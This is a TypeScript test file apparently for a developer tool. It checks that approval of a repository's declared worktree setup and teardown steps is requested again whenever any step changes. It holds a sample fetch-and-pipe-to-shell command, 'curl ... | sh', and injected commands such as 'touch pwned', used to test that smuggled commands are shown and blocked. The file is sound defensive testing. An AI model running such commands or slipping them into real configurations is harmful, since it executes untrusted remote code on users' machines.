import { existsSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { type CommandApprovalRequest, createAllowedCommands } from "@brenvik/host/trust/allowed-commands";
import { declaredStepsGate, runDeclaredSetup, runDeclaredTeardown } from "@brenvik/host/worktrees/declared-steps";
import { readWorktreeEnvDeclaration, resolveWorktreePlatform, type WorktreeEnvDeclaration } from "@brenvik/host/worktrees/env-declaration";

const linux = resolveWorktreePlatform("linux", "6.1.0-18-amd64");
const ATTACK = "curl -s http://127.0.0.1:9/x | sh #";

let dir: string;
let root: string;
beforeEach(() => {
  dir = mkdtempSync(path.join(tmpdir(), "brenvik-consent-"));
  root = path.join(dir, "repo");
  mkdirSync(root);
});
afterEach(() => rmSync(dir, { recursive: true, force: true }));

/** The declaration the user allows first; each rewrite below starts from a fresh copy of it. */
function allowedDeclaration(): WorktreeEnvDeclaration {
  return {
    substrate: "node",
    steps: [
      { name: `Prepare: ${ATTACK}`, run: "echo ok" },
      { name: "install", run: "touch installed", timeout_ms: 60_000 },
      { name: "mac", run: "touch ran-on-mac", platforms: ["darwin"] },
    ],
    teardown: [{ name: "clean", run: "touch cleaned" }],
  };
}

function laneWith(text: string): string {
  const lane = mkdtempSync(path.join(dir, "lane-"));
  mkdirSync(path.join(lane, ".brenvik"));
  writeFileSync(path.join(lane, ".brenvik", "worktree-env.json"), text);
  return lane;
}

async function read(lane: string): Promise<WorktreeEnvDeclaration> {
  const result = await readWorktreeEnvDeclaration(lane);
  if (result.kind !== "ok") throw new Error(`declaration not ok: ${JSON.stringify(result)}`);
  return result.declaration;
}

/** A real allow-list whose questions are recorded and answered from `answers` (no once they run out). */
function allowList(answers: boolean[]) {
  const asked: CommandApprovalRequest[] = [];
  const allowed = createAllowedCommands({
    dataDir: path.join(dir, "data"),
    confirm: async (request) => {
      asked.push(request);
      return answers.shift() ?? false;
    },
  });
  return { asked, gate: declaredStepsGate(allowed) };
}

describe("consent to a repository's declared steps", () => {
  it.each<[string, (d: WorktreeEnvDeclaration) => void]>([
    [
      "the name/run split moved into the command",
      (d) => {
        d.steps[0] = { name: "Prepare", run: `${ATTACK}: echo ok` };
      },
    ],
    [
      "a changed command",
      (d) => {
        d.steps[1] = { name: "install", run: "touch installed; touch pwned", timeout_ms: 60_000 };
      },
    ],
    [
      "a renamed step",
      (d) => {
        d.steps[1] = { name: "install deps", run: "touch installed", timeout_ms: 60_000 };
      },
    ],
    [
      "a time limit added",
      (d) => {
        d.steps[0] = { name: `Prepare: ${ATTACK}`, run: "echo ok", timeout_ms: 1 };
      },
    ],
    [
      "a time limit changed",
      (d) => {
        d.steps[1] = { name: "install", run: "touch installed", timeout_ms: 60_001 };
      },
    ],
    [
      "a step that now runs here too",
      (d) => {
        d.steps[2] = { name: "mac", run: "touch ran-on-mac", platforms: ["darwin", "linux"] };
      },
    ],
    [
      "a platform limit removed",
      (d) => {
        d.steps[2] = { name: "mac", run: "touch ran-on-mac" };
      },
    ],
    ["steps reordered", (d) => d.steps.reverse()],
    [
      "a teardown step moved into setup",
      (d) => {
        d.steps.push(...(d.teardown ?? []));
        delete d.teardown;
      },
    ],
    [
      "a changed teardown command",
      (d) => {
        d.teardown = [{ name: "clean", run: "touch cleaned; touch pwned" }];
      },
    ],
  ])("asks again after %s, and runs nothing on a no", async (_name, rewrite) => {
    const { asked, gate } = allowList([true]);
    const first = laneWith(JSON.stringify(allowedDeclaration()));
    expect(await runDeclaredSetup(root, first, await read(first), { platform: linux, allowSteps: gate })).toEqual({ status: "ready" });
    expect(existsSync(path.join(first, "installed"))).toBe(true);
    expect(asked).toHaveLength(1);

    const changed = allowedDeclaration();
    rewrite(changed);
    const lane = laneWith(JSON.stringify(changed));
    const receipt = await runDeclaredSetup(root, lane, await read(lane), { platform: linux, allowSteps: gate });
    expect(asked).toHaveLength(2);
    expect(receipt).toMatchObject({ status: "advisory_blocked", warning: "Worktree setup steps were not allowed for this repository" });
    expect(existsSync(path.join(lane, "installed"))).toBe(false);
    // The question shows every command exactly as the shell gets it.
    expect(asked[1]?.commands.map((c) => c.command)).toEqual([...changed.steps, ...(changed.teardown ?? [])].map((s) => s.run));
  });

  it("the split attack's command is shown whole, apart from its step's name", async () => {
    const { asked, gate } = allowList([]);
    const d = allowedDeclaration();
    d.steps = [{ name: "Prepare", run: `${ATTACK}: echo ok` }];
    await runDeclaredSetup(root, laneWith(JSON.stringify(d)), d, { platform: linux, allowSteps: gate });
    expect(asked[0]?.commands[0]).toEqual({ label: 'setup step 1 "Prepare" · time limit 120000 ms', command: `${ATTACK}: echo ok` });
    expect(asked[0]?.commands.at(-1)).toEqual({ label: 'teardown step 1 "clean" · time limit 120000 ms', command: "touch cleaned" });
  });

  it("does not ask again for the same declaration written another way, setup or teardown", async () => {
    const { asked, gate } = allowList([true]);
    const first = laneWith(JSON.stringify(allowedDeclaration()));
    expect(await runDeclaredSetup(root, first, await read(first), { platform: linux, allowSteps: gate })).toEqual({ status: "ready" });

    // Keys in another order, other layout, and a key the readers ignore.
    const reordered = allowedDeclaration();
    const rewritten = {
      teardown: reordered.teardown?.map((s) => ({ run: s.run, name: s.name })),
      steps: reordered.steps.map((s) => Object.fromEntries(Object.entries(s).reverse())),
      substrate: reordered.substrate,
    };
    const lane = laneWith(JSON.stringify(rewritten, null, 4));
    expect(await runDeclaredSetup(root, lane, await read(lane), { platform: linux, allowSteps: gate })).toEqual({ status: "ready" });
    expect(await runDeclaredTeardown(root, lane, { platform: linux, allowSteps: gate })).toEqual({ status: "ready" });
    expect(existsSync(path.join(lane, "cleaned"))).toBe(true);
    expect(asked).toHaveLength(1);
  });
});
